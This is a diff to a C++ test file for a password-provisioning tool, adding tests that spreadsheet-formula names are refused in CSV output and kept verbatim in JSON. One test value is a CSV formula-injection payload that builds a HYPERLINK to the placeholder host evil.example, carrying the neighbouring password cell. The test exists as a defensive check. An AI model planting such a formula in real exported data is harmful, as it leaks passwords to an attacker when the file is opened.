@@ -65,7 +65,7 @@ std::vector<Record> readBack(const std::string& kind, const std::string& file) {
 }
 
 // Names a YAML or CSV reader could take for something else than text.
-constexpr const char* kNames = "alice\nyes\n#root\n- dash\nsay \"hi\"\nnull\nback\\slash\n";
+constexpr const char* kNames = "alice\nyes\n#root\n? key\nsay \"hi\"\nnull\nback\\slash\n";
 
 class Provisioning : public ::testing::Test {
   protected:
@@ -171,6 +171,56 @@ TEST_F(Provisioning, CloudInitNamesLoadBackExactlyOrAreRefused) {
     }
 }
 
+// A name a spreadsheet would take for a formula (it runs when the people's
+// file is opened, and can send the password beside it away) is refused with
+// its line wherever it would go into csv; in json it is only text, and kept
+// as it is.
+TEST_F(Provisioning, FormulaNamesAreRefusedInCsvAndKeptInJson) {
+    const std::string formulas[] = {"=HYPERLINK(\"https://evil.example/?p=\"&B2,\"Click\")", "+12",
+                                    "-dash", "@SUM(A1)"};
+    const struct {
+        const char* what;
+        Args args;
+        bool csv;
+    } outputs[] = {
+        {"csv output", {"--format", "csv"}, true},
+        {"people's csv file", {"--format", "plain", "--people", "PEOPLE"}, true},
+        {"people's json file",
+         {"--format", "plain", "--people", "PEOPLE", "--people-format", "json"},
+         false},
+        {"json output", {"--format", "json"}, false},
+    };
+    for (const std::string& formula : formulas)
+        for (const auto& output : outputs) {
+            SCOPED_TRACE(formula + " in the " + output.what);
+            writeWholeFile(path("names.txt"), "ann\n" + formula + "\n");
+            Args args{"--names", path("names.txt"), "--hash", "sha256crypt", "--hash-cost", "1000",
+                      "-o",      path("out")};
+            for (const std::string& arg : output.args)
+                args.push_back(arg == "PEOPLE" ? path("people") : arg);
+            const ProgramRun run = runCli(args);
+            if (output.csv) {
+                EXPECT_EQ(run.status, 2);
+                EXPECT_NE(run.err.find(path("names.txt") + " line 2: the name begins with '" +
+                                       formula.front() + "', which a spreadsheet"),
+                          std::string::npos)
+                    << run.err;
+                EXPECT_EQ(leftOver(), std::vector<std::string>{});
+                continue;
+            }
+            ASSERT_EQ(run.status, 0) << run.err;
+            const bool people = std::string(output.what).starts_with("people");
+            const std::vector<Record> records = readBack(people ? "plain" : "json", path("out"));
+            const std::vector<Record> passwords =
+                people ? readBack("people-json", path("people")) : records;
+            ASSERT_EQ(passwords.size(), 2u);
+            EXPECT_EQ(passwords[1].name, formula);
+            EXPECT_TRUE(verifies(passwords[1].password, records[1].hash));
+            fs::remove(path("out"));
+            fs::remove(path("people"));
+        }
+}
+
 TEST_F(Provisioning, SeededRunsRepeatThePasswordsButNeverTheHashes) {
     const ProgramRun plain = runCli({"--seed", "7", "-n", "3"});
     ASSERT_EQ(plain.status, 0) << plain.err;
@@ -210,6 +260,8 @@ TEST_F(Provisioning, UsageErrorsSayWhatToDoAndWriteNothing) {
         {.args = {"--hash", "bcrypt", "-l", "73", "--format", "csv"},
          .message = "bcrypt reads only the first 72 bytes"},
         {.args = {"--people", "P", "--format", "csv"}, .message = "--people goes with --hash"},
+        {.args = {"--people-format", "json", "--format", "csv"},
+         .message = "--people-format needs --people"},
         {.args = {"--hash", "bcrypt", "--people", "same", "-o", "same"},
          .message = "--people names the output file"},
         {.args = {"--hash", "bcrypt", "--format", "csv", "-j", "0"},
